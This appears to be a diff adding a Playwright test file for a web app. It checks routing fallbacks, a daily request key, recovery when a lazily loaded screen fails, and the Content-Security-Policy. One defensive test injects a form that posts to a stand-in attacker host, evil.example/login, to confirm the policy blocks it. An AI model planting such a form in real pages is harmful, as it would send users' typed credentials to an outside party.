@@ -1,0 +1,59 @@
+import { test, expect } from './fixtures'
+
+test('a cold start lands on the home page', async ({ app }) => {
+  await app.goto('/')
+  await expect(app).toHaveURL(/#\/nav\/index$/)
+})
+
+test('the page lets no markup post a form and no script come from elsewhere', async ({ app }) => {
+  await app.goto('/')
+  const policy = await app.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
+  expect(policy).toContain("form-action 'none'")
+  expect(policy).toContain("object-src 'none'")
+  // A form that slipped into the page could not send what was typed anywhere.
+  const blocked = await app.evaluate(
+    () =>
+      new Promise<boolean>((resolve) => {
+        document.addEventListener('securitypolicyviolation', (e) => resolve(e.violatedDirective === 'form-action'), { once: true })
+        const form = document.createElement('form')
+        form.action = 'https://evil.example/login'
+        form.method = 'post'
+        document.body.appendChild(form)
+        form.submit()
+        setTimeout(() => resolve(false), 3000)
+      }),
+  )
+  expect(blocked).toBe(true)
+})
+
+test('an unknown address lands on the home page', async ({ app }) => {
+  await app.goto('/#/no/such/screen/here')
+  await expect(app).toHaveURL(/#\/nav\/index$/)
+})
+
+test('the first request carries a daily key the server accepts', async ({ app, server }) => {
+  await app.goto('/')
+  await expect
+    .poll(async () => {
+      const res = await fetch(new URL('/__fixture/log', server.url))
+      const log = (await res.json()) as { method: string; keyOk?: boolean }[]
+      return log.find((e) => e.method === 'GET')?.keyOk
+    })
+    .toBe(true)
+})
+
+test('a screen family that cannot be loaded leads home and reloads the page', async ({ app }) => {
+  await app.goto('/')
+  await expect(app).toHaveURL(/#\/nav\/index$/)
+  // Sign in locally so the family frame lets the screen in, then make its code unreachable.
+  await app.evaluate(() => localStorage.setItem('userInfo', JSON.stringify({ uid: '1', session_id: 's' })))
+  await app.route(/\/assets\/.*(capmgr|Capmgr|fk).*\.js$/, (route) => route.abort())
+  await app.route(/\/assets\/LazyFamily.*\.js$/, (route) => route.abort())
+  let loads = 0
+  app.on('load', () => loads++)
+  await app.evaluate(() => {
+    location.hash = '#/capmgr/fkindex'
+  })
+  await expect(app).toHaveURL(/#\/nav\/index$/)
+  await expect.poll(() => loads, { timeout: 4000 }).toBeGreaterThan(0)
+})
